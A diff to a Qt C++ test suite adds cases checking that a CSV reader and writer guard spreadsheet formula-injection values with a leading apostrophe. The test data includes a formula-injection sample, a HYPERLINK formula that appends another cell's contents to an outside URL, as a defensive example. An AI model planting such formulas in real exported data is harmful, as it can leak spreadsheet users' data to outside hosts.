@@ -277,6 +277,12 @@ private slots:
         QTest::newRow("text after a closing quote is kept")
             << QByteArray("\"ab\"cd,e\n") << QStringList{u"1:abcd|e"_qs} << u","_qs << u"UTF-8"_qs;
         QTest::newRow("empty file") << QByteArray() << QStringList() << u","_qs << u"UTF-8"_qs;
+        // One apostrophe guards a value a spreadsheet would run as a formula;
+        // before anything else it is the value's own.
+        QTest::newRow("an apostrophe before a formula-like value is taken off")
+            << QByteArray("'=1+1,'-,\"'\t\",''@x,'+86\n'110105199405164657,'abc,a'=b,',''\n")
+            << QStringList{u"1:=1+1|-|\t|'@x|+86"_qs, u"2:'110105199405164657|'abc|a'=b|'|''"_qs} << u","_qs
+            << u"UTF-8"_qs;
     }
     void csvRows()
     {
@@ -684,6 +690,11 @@ private slots:
         QTest::newRow("blanks kept") << QStringList{u" lead"_qs, u"trail "_qs, u"\u3000"_qs, u"_x0041_"_qs, u"a<&>b"_qs};
         QTest::newRow("outside GBK and a control character")
             << QStringList{u"刘䶮𬌗"_qs, u"1\u000B2"_qs, u"=1+1"_qs, u"3.10115E+17"_qs, u"\u00A0"_qs};
+        QTest::newRow("values a spreadsheet takes for formulas")
+            << QStringList{u"=HYPERLINK(\"http://example.com/?\"&B6,\"点击\")"_qs, u"+1"_qs, u"-"_qs, u"@x"_qs,
+                           u"'=x"_qs};
+        QTest::newRow("apostrophes of their own, a tab or a CR first")
+            << QStringList{u"''=x"_qs, u"\tfirst"_qs, u"\rfirst"_qs, u"plain"_qs, u"'plain"_qs};
     }
     void roundTrip()
     {
@@ -1020,6 +1031,37 @@ private slots:
             QVERIFY2(result.message.contains(u"超过 1048576 行"_qs), qPrintable(result.message));
             QCOMPARE(lastRow, 1048576);
         }
+    }
+
+    // Each cell as the CSV holds it: an apostrophe before every value a
+    // spreadsheet would run as a formula, and nowhere else.
+    void csvGuardsFormulas_data()
+    {
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QByteArray>("written");
+        QTest::newRow("=") << u"=HYPERLINK(\"http://x/?\"&B6,\"点击\")"_qs
+                           << QStringLiteral(u"\"'=HYPERLINK(\"\"http://x/?\"\"&B6,\"\"点击\"\")\"").toUtf8();
+        QTest::newRow("+") << u"+1"_qs << QByteArray("'+1");
+        QTest::newRow("-") << u"-"_qs << QByteArray("'-");
+        QTest::newRow("@") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)");
+        QTest::newRow("tab first") << u"\t=1"_qs << QByteArray("\"'\t=1\"");
+        QTest::newRow("CR first") << u"\r=1"_qs << QByteArray("\"'\r=1\"");
+        QTest::newRow("an apostrophe and =") << u"'=x"_qs << QByteArray("''=x");
+        QTest::newRow("two apostrophes and =") << u"''=x"_qs << QByteArray("'''=x");
+        QTest::newRow("an apostrophe alone first") << u"'abc"_qs << QByteArray("'abc");
+        QTest::newRow("= inside") << u"a=b"_qs << QByteArray("a=b");
+        QTest::newRow("plain") << u"张伟"_qs << QStringLiteral(u"张伟").toUtf8();
+    }
+    void csvGuardsFormulas()
+    {
+        QFETCH(QString, value);
+        QFETCH(QByteArray, written);
+        QByteArray csv;
+        QBuffer buffer(&csv);
+        QVERIFY(buffer.open(QIODevice::WriteOnly));
+        sheet::CsvWriter writer(buffer);
+        QVERIFY(writer.writeRow({u"x"_qs, value}) && writer.finish());
+        QCOMPARE(csv, "\xEF\xBB\xBF" "x," + written + "\r\n");
     }
 
     void badSheetNameIsRefused()
